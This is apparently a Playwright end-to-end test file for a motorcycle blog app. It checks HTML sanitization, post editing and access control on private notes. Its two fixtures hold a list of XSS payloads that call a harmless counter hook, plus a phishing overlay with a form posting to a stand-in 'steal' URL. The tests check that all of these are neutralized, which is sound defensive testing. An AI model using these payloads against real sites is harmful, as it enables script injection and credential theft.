import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Locator, Page } from 'playwright-core';
import type { Rider } from '../server/testing/riders';
import { actAs, closeSignedOut, signedInPage, startWithTwoRiders } from './riders';
import { button, solidPng, visible, type Harness } from './harness';
import { createPost } from '@/blog/posts';
import { createMoto, saveMotoNote } from '@/vehicles/motorcycles';

let h: Harness;
let alexey: Rider;
let boris: Rider;

beforeAll(async () => {
  ({ h, alexey, boris } = await startWithTwoRiders());
});

afterAll(() => closeSignedOut(h));

interface Tripwire {
  /** Calls of `window.__xss` since the page was created. */
  hits: () => Promise<number>;
  /** Messages of the dialogs opened meanwhile. */
  dialogs: string[];
}

/** A page signed in as `rider`, with a test hook that any injected script would call. */
async function trappedPage(rider: Rider): Promise<{ page: Page; context: BrowserContext; tripwire: Tripwire }> {
  const page = await signedInPage(h, rider);
  const context = page.context();
  await context.addInitScript(() => {
    const w = window as unknown as { __xss: () => void; __xssHits: number };
    w.__xssHits = 0;
    w.__xss = () => void (w.__xssHits += 1);
  });
  const dialogs: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  const hits = () => page.evaluate(() => (window as unknown as { __xssHits: number }).__xssHits);
  return { page, context, tripwire: { hits, dialogs } };
}

/** Chooses one picture in the open post editor and waits for its preview. */
async function addPicture(sheet: Locator, name: string, rgb: [number, number, number]): Promise<void> {
  const before = await sheet.locator('img.picture.added').count();
  await sheet.locator('input.picker').setInputFiles({ name, mimeType: 'image/png', buffer: solidPng(48, rgb) });
  await expect.poll(() => sheet.locator('img.picture.added').count()).toBe(before + 1);
}

const picture = (rgb: [number, number, number], name: string) =>
  new File([new Uint8Array(solidPng(48, rgb))], name, { type: 'image/png' });

const XSS_BODY = [
  '<p>Обычный абзац <b>жирно</b></p>',
  '<script>__xss()</script>',
  '<img src="x" onerror="__xss()">',
  '<svg onload="__xss()"><circle r="4"></circle></svg>',
  '<svg><script>__xss()</script></svg>',
  '<svg><animate onbegin="__xss()" attributeName="x" dur="1s"></animate></svg>',
  '<svg><a xlink:href="javascript:__xss()"><text y="20">svg-ссылка</text></a></svg>',
  '<a class="js-link" href="javascript:__xss()">ссылка</a>',
  '<a href="  JaVaScRiPt:__xss()">ссылка 2</a>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss()></style></mglyph></table></mtext></math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:__xss()">m</maction></math>',
  '<iframe srcdoc="<script>parent.__xss()</script>"></iframe>',
  '<object data="javascript:__xss()"></object>',
  '<details open ontoggle="__xss()"><summary>s</summary></details>',
  '<input autofocus onfocus="__xss()">',
  '<form><button formaction="javascript:__xss()">кнопка</button></form>',
  '<noscript><p title="</noscript><img src=x onerror=__xss()>"></p></noscript>',
  '<div style="background:url(javascript:__xss())">стиль</div>',
  '<<script>script>__xss()<</script>/script>',
  '<p><b><i>вложенный <u>и незакрытый',
  '<img src=x onerror=__xss() ',
].join('\n');

describe('a stored body full of scripts', () => {
  it('shows on the post screen and in the editor without running any of them', async () => {
    actAs(h, alexey);
    const post = await createPost({ title: 'Ловушка', body: XSS_BODY, moto: null, inFeed: false, images: [] });
    const { page, context, tripwire } = await trappedPage(alexey);
    await page.goto(`${h.appUrl}/tabs/post/${post.id}`);
    const body = visible(page, '.post .body');
    await body.waitFor();
    expect(await body.locator('b').first().textContent()).toBe('жирно');
    expect(await body.locator('script, iframe, object, [onerror], [onload], [onfocus], [ontoggle]').count()).toBe(0);
    for (const href of await body.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href') ?? ''))) {
      expect(href.trim().toLowerCase()).not.toMatch(/^javascript:/);
    }
    await body.locator('a', { hasText: 'ссылка' }).first().click();
    // Broken images have failed to load by the time the real pictures of the page did.
    await page.waitForLoadState('load');
    await page.waitForTimeout(300);

    await visible(page, 'ion-button.edit').click();
    const area = visible(page, 'ion-modal .rich-editor .area');
    await area.waitFor();
    await expect.poll(() => area.locator('b').first().textContent()).toBe('жирно');
    expect(await area.locator('script, iframe, object, [onerror], [onload], [onfocus]').count()).toBe(0);
    await page.waitForTimeout(300);

    expect(await tripwire.hits()).toBe(0);
    expect(tripwire.dialogs).toEqual([]);
    // The hook works: markup put into the page unsanitized does call it.
    await page.evaluate(() => document.body.insertAdjacentHTML('beforeend', '<img src="x" onerror="__xss()">'));
    await expect.poll(() => tripwire.hits()).toBe(1);
    await context.close();
  });
});

// A layer fixed over the whole screen asking to sign in again, and a form sending the code elsewhere.
const DRESSED_UP_BODY = [
  '<p>Обычный абзац <b>жирно</b> и <i>курсив</i></p><h3>Заголовок</h3><ul><li>пункт</li></ul>',
  '<div id="layer" style="position:fixed;inset:0;z-index:2147483647;background:#fff">Войдите снова</div>',
  '<p id="borrowed" class="ion-page">класс приложения</p>',
  '<style>#borrowed { position: fixed; inset: 0; }</style>',
  '<dialog open>Диалог поверх</dialog>',
  '<form action="https://example.org/steal" method="post"><input name="code" placeholder="Код"><button>Войти</button></form>',
].join('\n');

describe('a stored body dressed up as the app', () => {
  it('shows its formatting, but no layer over the screen and no form, on the post screen and in the editor', async () => {
    actAs(h, alexey);
    const post = await createPost({ title: 'Вход', body: DRESSED_UP_BODY, moto: null, inFeed: false, images: [] });
    const page = await signedInPage(h, alexey);
    await page.goto(`${h.appUrl}/tabs/post/${post.id}`);
    const body = visible(page, '.post .body');
    await body.waitFor();
    for (const [tag, text] of [['b', 'жирно'], ['i', 'курсив'], ['h3', 'Заголовок'], ['li', 'пункт']]) {
      expect(await body.locator(tag).first().textContent()).toBe(text);
    }
    const dressUp = 'form, input, button, select, textarea, dialog, style, [style], [class]';
    expect(await body.locator(dressUp).count()).toBe(0);
    // The layer's text stays in the post's flow, and what lies at the screen's centre is the app.
    expect(await body.locator('#layer').evaluate((el) => getComputedStyle(el).position)).toBe('static');
    expect(await body.locator('#borrowed').evaluate((el) => getComputedStyle(el).position)).toBe('static');
    const centre = await page.evaluate(() => {
      const el = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
      return { id: el?.id ?? '', inLayer: !!el?.closest('#layer, #borrowed, dialog') };
    });
    expect(centre.inLayer).toBe(false);
    const box = await body.boundingBox();
    const layer = await body.locator('#layer').boundingBox();
    expect(layer && box && layer.width <= box.width && layer.y >= box.y).toBe(true);

    await visible(page, 'ion-button.edit').click();
    const area = visible(page, 'ion-modal .rich-editor .area');
    await area.waitFor();
    await expect.poll(() => area.locator('h3').first().textContent()).toBe('Заголовок');
    expect(await area.locator(dressUp).count()).toBe(0);
    await page.context().close();
  });
});

describe('writing and editing a post', () => {
  it('publishes from the create sheet, then an edit adds a picture after the stored one', async () => {
    actAs(h, alexey);
    const moto = await createMoto({ brand: 'Honda', model: 'Africa Twin', year: 2018, photo: null, inFeed: false });
    const page = await signedInPage(h, alexey);
    const context = page.context();
    await page.goto(`${h.appUrl}/tabs/feed`);
    await page.locator('button.create-button').click();
    await visible(page, '.choice').filter({ hasText: 'Запись в блог' }).click();
    const sheet = visible(page, 'ion-modal');
    await expect.poll(() => sheet.locator('ion-title').textContent()).toBe('Новая запись');

    await sheet.locator('ion-input.title-field input').fill('  Замена цепи  ');
    const area = sheet.locator('.rich-editor .area');
    await area.click();
    await page.keyboard.type('Поставил ');
    await sheet.locator('.rich-editor .tool', { hasText: 'Ж' }).click();
    await page.keyboard.type('новую');
    await sheet.locator('.moto-field').click();
    await visible(page, 'ion-action-sheet button').filter({ hasText: 'Honda Africa Twin' }).click();
    await addPicture(sheet, 'first.png', [200, 40, 40]);
    await button(page, 'Опубликовать').click();
    await sheet.waitFor({ state: 'hidden' });

    const [stored] = (await alexey.client.collection('posts').getList(1, 1, {
      filter: alexey.client.filter('author={:id}', { id: alexey.id }),
      sort: '-created',
    })).items;
    expect(stored).toMatchObject({ title: 'Замена цепи', moto: moto.id, in_feed: true });
    expect(stored.body).toBe('Поставил <b>новую</b>');
    expect(stored.images).toHaveLength(1);

    await page.goto(`${h.appUrl}/tabs/post/${stored.id}`);
    await expect.poll(() => visible(page, '.post .gallery img').count()).toBe(1);
    expect(await visible(page, '.post .moto-chip').textContent()).toContain('🏍️ Honda Africa Twin');
    await visible(page, 'ion-button.edit').click();
    await expect.poll(() => sheet.locator('ion-title').textContent()).toBe('Изменить запись');
    await sheet.locator('img.picture.stored').waitFor();
    await addPicture(sheet, 'second.png', [40, 40, 200]);
    await button(page, 'Сохранить').click();
    await sheet.waitFor({ state: 'hidden' });

    // The screen reloads after the save and shows both pictures, the stored one first.
    await expect.poll(() => visible(page, '.post .gallery img').count()).toBe(2);
    const edited = await alexey.client.collection('posts').getOne(stored.id);
    expect(edited.images).toHaveLength(2);
    expect(edited.images[0]).toBe(stored.images[0]);
    expect(edited.body).toBe('Поставил <b>новую</b>');
    await context.close();
  });
});

describe('another rider', () => {
  it("sees neither edit nor delete on a post, and no notebook on a motorcycle, whose note the server refuses them", async () => {
    actAs(h, alexey);
    const moto = await createMoto({ brand: 'Ural', model: 'Gear-Up', year: 2020, photo: null, inFeed: false });
    const note = await saveMotoNote(moto.id, 'секрет: ключ под сиденьем');
    const post = await createPost({ title: 'Чужая запись', body: 'строка 1\nстрока 2', moto: moto.id, inFeed: false, images: [picture([9, 9, 9], 'p.png')] });

    const page = await signedInPage(h, boris);
    const context = page.context();
    const notes: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('/api/collections/moto_notes/')) notes.push(request.url());
    });
    await page.goto(`${h.appUrl}/tabs/post/${post.id}`);
    await expect.poll(() => visible(page, '.post .title').textContent()).toBe('Чужая запись');
    const body = visible(page, '.post .body');
    expect(await body.locator('br').count()).toBe(1);
    expect(await body.evaluate((el: HTMLElement) => el.innerText)).toBe('строка 1\nстрока 2');
    expect(await visible(page, 'ion-button.edit, ion-button.delete').count()).toBe(0);

    await visible(page, '.post .moto-chip').click();
    await page.waitForURL(`**/tabs/moto/${moto.id}`);
    await expect.poll(() => visible(page, 'h1.title').last().textContent()).toBe('Ural Gear-Up');
    await expect.poll(() => visible(page, '.logbook .entry-title').allTextContents()).toEqual(['Чужая запись']);
    expect(await page.locator('.notebook').count()).toBe(0);
    expect(await visible(page, 'ion-button.edit').count()).toBe(0);
    expect(notes).toEqual([]);

    await expect(boris.client.collection('moto_notes').getOne(note.id)).rejects.toMatchObject({ status: 404 });
    expect((await boris.client.collection('moto_notes').getList(1, 10)).items).toEqual([]);
    await context.close();
  });

});

describe('the notebook', () => {
  it('the owner keeps the notebook: it shows the note and saves only a changed text', async () => {
    actAs(h, alexey);
    const moto = await createMoto({ brand: 'BMW', model: 'R 1250 GS', year: null, photo: null, inFeed: false });
    const note = await saveMotoNote(moto.id, 'масло 10W-40');
    const page = await signedInPage(h, alexey);
    const context = page.context();
    await page.goto(`${h.appUrl}/tabs/moto/${moto.id}`);
    const field = visible(page, '.notebook textarea');
    await expect.poll(() => field.inputValue()).toBe('масло 10W-40');
    const save = visible(page, '.notebook ion-button.save');
    expect(await save.evaluate((b: HTMLIonButtonElement) => b.disabled)).toBe(true);
    await field.fill('масло 10W-40\nцепь 2026');
    await expect.poll(() => save.evaluate((b: HTMLIonButtonElement) => b.disabled)).toBe(false);
    await save.click();
    await visible(page, 'ion-toast').waitFor();
    await expect.poll(() => save.evaluate((b: HTMLIonButtonElement) => b.disabled)).toBe(true);
    const notes = await alexey.client.collection('moto_notes').getFullList({ filter: alexey.client.filter('moto={:id}', { id: moto.id }) });
    expect(notes.map((n) => [n.id, n.body])).toEqual([[note.id, 'масло 10W-40\nцепь 2026']]);
    await context.close();
  });
});
